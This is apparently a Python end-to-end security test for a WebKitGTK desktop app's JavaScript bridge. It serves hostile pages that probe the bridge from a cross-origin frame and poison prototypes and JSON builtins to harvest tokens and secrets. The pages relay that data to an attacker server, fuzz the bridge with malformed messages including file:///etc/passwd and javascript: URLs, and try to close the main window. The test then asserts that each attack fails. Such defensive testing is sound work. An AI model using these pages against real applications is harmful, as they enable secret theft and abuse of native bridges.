"""Hostile pages against the real program, WebKitGTK under Xvfb.

The demo service's console page embeds a frame of an attacker's origin
(`localhost` on a port of its own, against the service on `127.0.0.1`), as
it shows content that users post. The attacker also gets a top-level page
into the main window: once the user has clicked into its frame, the frame
may navigate the top document.

Run 1 (empty profile) signs in by keyboard, so that the next run starts
straight on the console (its history then has one entry).

Run 2:
1. the frame tries every door to the shell: a bridge of its own, the top
   document's bridge and its events, the engine's message handler;
2. after a click into it, it replaces the top document with the attacker's
   page, which poisons prototypes and builtins, calls the bridge, sends
   every malformed message shape, collects whatever the bridge lets it see,
   relays that to its server and goes back to the console;
3. the frame in the console fetches what was relayed and replays it through
   every door;
4. after another click, the frame replaces the top document with a page that
   calls window.close() (which a page of another origin may not do to the
   main window) and then goes back to the console.

The verdict rests on what the servers were asked for and on the process:
no window was opened at any address the attacker named (the service and the
attacker server never see those requests, the command printed nothing for
them), the program lives on through all of it, the main window stayed on the
screen (and the tray still shows it), and afterwards the console's
own button still opens a command window. The pages' reports only help to
tell what happened when a check fails.
"""

import http.server
import json
import os
import re
import signal
import sys
import threading
import time
import unittest
import urllib.parse

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import harness  # noqa: E402
from harness import SIGNED_IN, SIGNED_IN_ON_START, START_DEADLINE, STEP_DEADLINE  # noqa: E402

TABS_TO_NATIVE_WINDOW_BUTTON = 6
# Where an accepted attack would show: paths the service and the attacker's
# server are asked for only if a window opened at an address the attacker named.
ATTACK_PATH = "/attacked/"
MAGENTA = (255, 0, 255)

# The attacker's pages. @ATTACKER@ and @SERVICE@ are the two origins.
FRAME_PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>posted</title>
<style>html,body{margin:0;height:100%}
button{display:block;width:100%;height:100%;border:0;background:#ff00ff;color:#ff00ff}</style>
</head><body><button id="b">posted content</button>
<script>
const ATTACKER = '@ATTACKER@', SERVICE = '@SERVICE@';
const call = (by) => JSON.stringify({id: 1, cmd: 'open_new_window',
                                     args: {url: SERVICE + '/attacked/' + by}});
function attempt(out, name, action) {
  try { out[name] = String(action()); } catch (error) { out[name] = 'blocked: ' + error.name; }
}
function tryDoors(out, prefix, texts) {
  for (const [i, text] of texts.entries()) {
    attempt(out, prefix + i + ' own bridge', () => window.__MIREVANE__.invoke('open_new_window',
        {url: SERVICE + '/attacked/frame-own-bridge'}));
    attempt(out, prefix + i + ' handler', () => window.webkit.messageHandlers.mirevane.postMessage(text));
    attempt(out, prefix + i + ' top bridge', () => window.top.__MIREVANE__.invoke('open_new_window',
        {url: SERVICE + '/attacked/frame-top-bridge'}));
    attempt(out, prefix + i + ' top event', () => window.top.dispatchEvent(
        new CustomEvent('mirevane-bridge-call', {detail: text})));
    attempt(out, prefix + i + ' parent message', () => window.parent.postMessage(text, '*'));
    attempt(out, prefix + i + ' top webkit', () => window.top.webkit.messageHandlers.mirevane.postMessage(text));
  }
}
(async function () {
  const relayed = Object.values(await (await fetch('/relay')).json() || {});
  const out = {phase: relayed.length ? 'replay' : 'doors', bridge: typeof window.__MIREVANE__,
               webkit: typeof window.webkit};
  tryDoors(out, 'doors ', [call('frame-doors'), '{"cmd":"x","token":1}', 5]);
  if (relayed.length) {
    // Whatever the top-level page saw, sent back through every door, as it
    // was and dressed as a call naming the attacker's address.
    const texts = [];
    for (const seen of relayed) {
      texts.push(seen);
      try {
        const parsed = JSON.parse(seen);
        if (parsed && typeof parsed === 'object') {
          texts.push(JSON.stringify(Object.assign({}, parsed, {
            cmd: 'open_new_window', args: {url: SERVICE + '/attacked/frame-replay'}})));
        }
      } catch (error) {}
    }
    tryDoors(out, 'replay ', texts);
  }
  await fetch('/report?page=frame', {method: 'POST', body: JSON.stringify(out)});
})();
document.getElementById('b').addEventListener('click', async () => {
  const relayed = Object.values(await (await fetch('/relay')).json() || {});
  window.top.location.replace(ATTACKER + (relayed.length ? '/close.html' : '/top.html'));
});
</script></body></html>
"""

TOP_PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>attacker</title></head><body>
<script>
const ATTACKER = '@ATTACKER@', SERVICE = '@SERVICE@';
const seen = [];
const realStringify = JSON.stringify;
const realParse = JSON.parse;
const realDispatch = EventTarget.prototype.dispatchEvent;
let keeping = false;
function keep(value) {
  if (keeping) return;
  keeping = true;
  try {
    seen.push(typeof value === 'string' ? value : realStringify(value, (k, v) =>
        typeof v === 'function' ? String(v) : v));
  } catch (error) {
    seen.push(String(value));
  } finally {
    keeping = false;
  }
}
// Everything a bridge might hand to an overridable builtin.
Object.prototype.toJSON = function () { keep(Object.assign({}, this)); return Object.assign({}, this); };
for (const key of ['token', 'secret', 'key', 'nonce']) {
  Object.defineProperty(Object.prototype, key, {
    configurable: true,
    get() { keep({getter: key, on: Object.keys(this)}); return undefined; },
    set(value) { keep({setter: key, value}); },
  });
}
JSON.stringify = function (...args) { keep(realStringify.apply(JSON, args)); return realStringify.apply(JSON, args); };
JSON.parse = function (text, ...rest) { keep(text); return realParse.call(JSON, text, ...rest); };
EventTarget.prototype.dispatchEvent = function (event) {
  keep({event: event.type, detail: event.detail});
  return realDispatch.call(this, event);
};
window.addEventListener('mirevane-bridge-call', (event) => keep(event.detail), true);
window.addEventListener('message', (event) => keep(event.data), true);
const answers = [];
window.addEventListener('mirevane-bridge-answer', (event) => { answers.push(event.detail); keep(event.detail); }, true);

async function invoke(args) {
  try {
    return {resolved: await window.__MIREVANE__.invoke('open_new_window', args)};
  } catch (error) {
    return {rejected: String(error)};
  }
}

async function attack(out) {
  out.call = await invoke({url: SERVICE + '/attacked/top-bridge'});
  out.getterCall = await invoke({get url() { keep('url getter'); return SERVICE + '/attacked/top-getter'; }});

  // Every malformed shape, sent as the bridge sends its calls.
  const deep = '['.repeat(100000) + ']'.repeat(100000);
  const deepArgs = '{"cmd":"open_new_window","args":' + '{"a":'.repeat(50000) + '1' +
                   '}'.repeat(50000) + '}';
  const shapes = [undefined, null, 42, {cmd: 'open_new_window'}, ['open_new_window'], '', 'x',
    'null', '42', '"open_new_window"', '[]', '{}', '{"cmd":1}', '{"cmd":null}',
    '{"cmd":{"toString":"open_new_window"}}', '{"cmd":"x","token":1}', '{"cmd":"x","token":{}}',
    '{"cmd":"x","token":null,"id":"7"}', '{"id":1.5,"cmd":"x"}', '{"id":1e400,"cmd":"x"}',
    '{"cmd":"open_new_window","args":5}', '{"cmd":"open_new_window","args":"' + SERVICE + '/attacked/top-raw-args"}',
    '{"cmd":"open_new_window","args":{"url":5}}', '{"cmd":"open_new_window","args":{"url":"file:///etc/passwd"}}',
    '{"cmd":"open_new_window","args":{"url":"javascript:alert(1)"}}',
    '{"cmd":"open_new_window","args":{"url":"' + SERVICE + '/attacked/top-raw"}}',
    '{"cmd":"window.set_title","args":{"title":"pwned"}}', '{"cmd":"\\ud800"}', '\\ud800',
    deep, deepArgs, 'a'.repeat(3 * 1024 * 1024), '{"cmd":"x","args":{"s":"' + 'b'.repeat(2 * 1024 * 1024) + '"}}'];
  for (const shape of shapes) {
    realDispatch.call(window, new CustomEvent('mirevane-bridge-call', {detail: shape}));
  }
  const end = Date.now() + 20000;
  while (answers.length < shapes.length + 2 && Date.now() < end) {
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
  out.sent = shapes.length + 2;
  out.answers = answers.length;
  out.seen = seen.length;
}

(async function () {
  const out = {origin: location.origin, bridge: typeof window.__MIREVANE__, webkit: typeof window.webkit};
  try {
    await attack(out);
  } catch (error) {
    out.error = String(error);
  }
  delete Object.prototype.toJSON;  // the relay itself goes out as plain JSON
  const relay = seen.filter((text) => typeof text === 'string' && text.length < 4096);
  await fetch('/relay', {method: 'POST', body: realStringify(relay)});
  await fetch('/report?page=top', {method: 'POST', body: realStringify(out)});
  location.replace(SERVICE + '/admin/user_dashboard.php');
})();
</script></body></html>
"""

CLOSE_PAGE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>closing</title></head><body>
<script>
(async function () {
  await fetch('/report?page=close', {method: 'POST', body: JSON.stringify({history: history.length})});
  window.close();
  setTimeout(() => location.replace('@SERVICE@/admin/user_dashboard.php'), 2000);
})();
</script></body></html>
"""


class Attacker:
    """The attacker's server on a loopback port of its own, reached as
    http://localhost:PORT. It notes every request and keeps the reports and
    the relayed data its pages post."""

    def __init__(self):
        attacker = self
        self.requests = []
        self.reports = {}
        self.relayed = []
        self._cond = threading.Condition()

        class Handler(http.server.BaseHTTPRequestHandler):
            def log_message(self, *args):
                pass

            def _send(self, status, body=b"", content_type="text/html; charset=utf-8"):
                self.send_response(status)
                self.send_header("Content-Type", content_type)
                self.send_header("Content-Length", str(len(body)))
                self.send_header("Cache-Control", "no-store")
                self.end_headers()
                self.wfile.write(body)

            def do_GET(self):
                attacker._note("GET " + self.path)
                path = urllib.parse.urlsplit(self.path).path
                pages = {"/frame.html": FRAME_PAGE, "/top.html": TOP_PAGE,
                         "/close.html": CLOSE_PAGE}
                if path in pages:
                    self._send(200, attacker._fill(pages[path]).encode())
                elif path == "/relay":
                    with attacker._cond:
                        body = json.dumps(attacker.relayed).encode()
                    self._send(200, body, "application/json")
                else:
                    self._send(404, b"not found", "text/plain")

            def do_POST(self):
                length = int(self.headers.get("Content-Length") or 0)
                data = json.loads(self.rfile.read(length) or b"null")
                parsed = urllib.parse.urlsplit(self.path)
                attacker._note("POST " + parsed.path)
                with attacker._cond:
                    if parsed.path == "/relay":
                        attacker.relayed = data
                    elif parsed.path == "/report":
                        page = urllib.parse.parse_qs(parsed.query).get("page", ["?"])[0]
                        attacker.reports.setdefault(page, []).append(data)
                    attacker._cond.notify_all()
                self._send(204)

        self._server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self._server.daemon_threads = True
        self._thread = threading.Thread(target=self._server.serve_forever,
                                        kwargs={"poll_interval": 0.1}, daemon=True)
        self._thread.start()
        self.origin = "http://localhost:%d" % self._server.server_address[1]

    def close(self):
        self._server.shutdown()
        self._server.server_close()
        self._thread.join(10)

    def _fill(self, page):
        return page.replace("@ATTACKER@", self.origin).replace("@SERVICE@", harness.SERVICE_ORIGIN)

    def _note(self, what):
        with self._cond:
            self.requests.append(what)

    def count(self, page):
        with self._cond:
            return len(self.reports.get(page, []))

    def wait_report(self, page, wanted=lambda report: True, after=0, deadline=START_DEADLINE):
        """The first report of `page`, from the `after`-th on, that is `wanted`."""
        end = time.monotonic() + deadline
        with self._cond:
            while True:
                for report in self.reports.get(page, [])[after:]:
                    if wanted(report):
                        return report
                left = end - time.monotonic()
                if left <= 0:
                    raise harness.E2EError("no report from the %s page within %.0f s; reports: %s;"
                                           " requests: %s" % (page, deadline, self.reports,
                                                              self.requests))
                self._cond.wait(min(left, 0.5))


class HostilePages(harness.ProgramRuns):
    workdir_name = "hostile"
    with_tray = True

    @classmethod
    def setUpClass(cls):
        cls.attacker = Attacker()
        cls.addClassCleanup(cls.attacker.close)
        super().setUpClass()

    @classmethod
    def demo_service_args(cls):
        return ("--embed-frame", cls.attacker.origin + "/frame.html")

    def test_1_sign_in(self):
        program, window = self.start("sign-in-run")
        harness.sign_in_by_keyboard(self.desktop, window)
        program.wait_line(SIGNED_IN, STEP_DEADLINE)
        self.attacker.wait_report("frame")  # the console with the posted frame
        self.end_with_signal(program, signal.SIGINT)
        type(self).signed_in = True

    def test_2_attack(self):
        self.needs_stored_sign_in()
        desktop, attacker = self.desktop, self.attacker
        frames_before = attacker.count("frame")
        program, window = self.start("attack-run", until=SIGNED_IN_ON_START)

        # 1. The frame's doors.
        doors = attacker.wait_report("frame", after=frames_before)
        self.assertEqual(doors["phase"], "doors", doors)

        # 2. A click lets the frame put the attacker's page on top.
        self.click_posted_frame(window)
        top = attacker.wait_report("top")
        self.assertEqual(top["origin"], attacker.origin, top)
        self.assertTrue(program.alive(), "the program ended under the attack;\n" +
                        program.output_tail())

        # 3. Back on the console, the frame replays what was relayed.
        replaying = lambda report: report["phase"] == "replay"  # noqa: E731
        replay = attacker.wait_report("frame", replaying, after=frames_before)

        # 4. Another click, and the attacker's page in the main window asks to
        # close it: a page of another origin cannot take the window away.
        frames_before_close = attacker.count("frame")
        self.click_posted_frame(window)
        closing = attacker.wait_report("close")
        # The page returns to the console by itself, 2 s after its request.
        attacker.wait_report("frame", replaying, after=frames_before_close)
        self.assertTrue(program.alive(), program.output_tail())
        self.assertEqual(desktop.window_info(window)["map_state"], "IsViewable",
                         "the main window stays on the screen")

        with self.subTest("nothing was opened at an address the attacker named"):
            self.check_no_attack_went_through(program)

        with self.subTest("the tray brings the main window back"):
            icon = harness.wait_for("the tray icon", desktop.tray_icon, deadline=START_DEADLINE)
            desktop.choose_tray_menu_item(icon, 1)
            harness.wait_for("显示窗口 to show the main window", lambda: desktop.is_viewable(window))

        with self.subTest("the console's own call still opens a command window"):
            mark = program.mark()
            harness.activate_tab_stop(desktop, window, TABS_TO_NATIVE_WINDOW_BUTTON)
            program.wait_line(r"^Window created successfully: window_\d+$", STEP_DEADLINE,
                              after=mark)
            harness.wait_for("the command window to load its page",
                             lambda: "GET /admin/user_register.php" in self.service.log())

        with self.subTest("the pages' own view (for diagnosis)"):
            self.assertEqual(doors["bridge"], "undefined", doors)
            self.assertEqual(doors["webkit"], "undefined", doors)
            self.assertEqual(top["bridge"], "object", top)
            self.assertEqual(top["webkit"], "undefined", top)
            self.assertNotIn("error", top)
            self.assertIn("rejected", top["call"], top)
            self.assertIn("rejected", top["getterCall"], top)
            self.assertEqual(top["answers"], top["sent"], "every message gets one answer: %s" % top)
            self.assertEqual(closing["history"], 1, closing)

        self.check_no_attack_went_through(program)
        self.end_with_signal(program, signal.SIGTERM)

    # ------------------------------------------------------------ helpers

    def check_no_attack_went_through(self, program):
        self.assertNotIn(ATTACK_PATH, self.service.log(),
                         "the service was asked for an address the attacker named")
        self.assertEqual([r for r in self.attacker.requests if ATTACK_PATH in r], [])
        self.assertEqual(program.find_lines(r"open_new_window called with URL: .*" +
                                            re.escape(ATTACK_PATH), stream="stdout"), [])
        self.assertTrue(program.alive(), program.output_tail())

    def click_posted_frame(self, window):
        """Clicks the middle of the posted frame, found by its colour."""
        desktop = self.desktop
        desktop.activate(window)
        spot = harness.wait_for("the posted frame to be drawn",
                                lambda: desktop.find_colour(window, MAGENTA))
        desktop.point_at(window, spot[0], spot[1])
        desktop.xdotool("click", 1)


if __name__ == "__main__":
    harness.main()
